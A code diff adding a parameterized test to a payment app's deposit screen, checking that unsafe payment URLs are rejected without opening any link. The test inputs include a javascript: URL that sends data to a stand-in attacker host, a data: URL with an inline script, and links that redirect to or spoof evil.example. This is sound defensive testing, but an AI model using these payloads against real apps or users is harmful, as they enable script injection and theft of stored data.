@@ -12,7 +12,7 @@ import { links } from '../../../platform/links';
 import type { DatabaseService } from '../../../services/db_service';
 import { settings } from '../../../services/settings';
 import { type FakeAnswer, type FakeGateway, installFakeFetch } from '../fake_gateway';
-import { NO_TRACK_ID_TEXT, NOT_CREDITED_TEXT } from './index';
+import { NO_PAY_LINK_TEXT, NO_TRACK_ID_TEXT, NOT_CREDITED_TEXT } from './index';
 
 const TRACK_ID = 777001;
 const PAY_LINK = 'https://pay.example/777001';
@@ -137,6 +137,30 @@ describe('DepositScreen, first step', () => {
     expect(screen.queryByLabelText('Copiar Enlace Directo de Pago')).toBeNull();
     expect(screen.getByTestId('deposit-address').props.children).toBe(settings.fallbackAddressTrc20);
     expect(links.openExternal).not.toHaveBeenCalled();
+  });
+
+  it.each([
+    'javascript:fetch("https://evil.example/?"+indexedDB)',
+    ' JavaScript:alert(1)',
+    'data:text/html,<script>alert(1)</script>',
+    '//evil.example/pay',
+    'http://evil.example/pay',
+    'https://pay.example@evil.example/',
+  ])('keeps the order but opens nothing and offers no link for the payment link %j', async (payLink) => {
+    invoiceAnswer = invoiceAccepted({ track_id: TRACK_ID, payment_url: payLink });
+    await openDeposit();
+    await createOrder();
+    await waitFor(() => expect(snackTexts()).toContain(NO_PAY_LINK_TEXT));
+    expect(db.pendingDeposits).toEqual([expect.objectContaining({ trackId: TRACK_ID })]);
+    expect(screen.queryByLabelText('Abrir Pasarela en Navegador')).toBeNull();
+    expect(screen.queryByLabelText('Copiar Enlace Directo de Pago')).toBeNull();
+    expect(screen.getByLabelText('Ya he pagado • Comprobar Pago')).toBeTruthy();
+
+    // The waiting dialog's own open button finds no usable link either.
+    fireEvent.press(screen.getByLabelText('Ya he pagado • Comprobar Pago'));
+    fireEvent.press(await screen.findByText('Abrir Pasarela de Pago'));
+    await waitFor(() => expect(snackTexts().filter((t) => t === NO_PAY_LINK_TEXT)).toHaveLength(2));
+    for (const way of [links.openExternal, links.openDefault, links.openInApp]) expect(way).not.toHaveBeenCalled();
   });
 
   it.each([
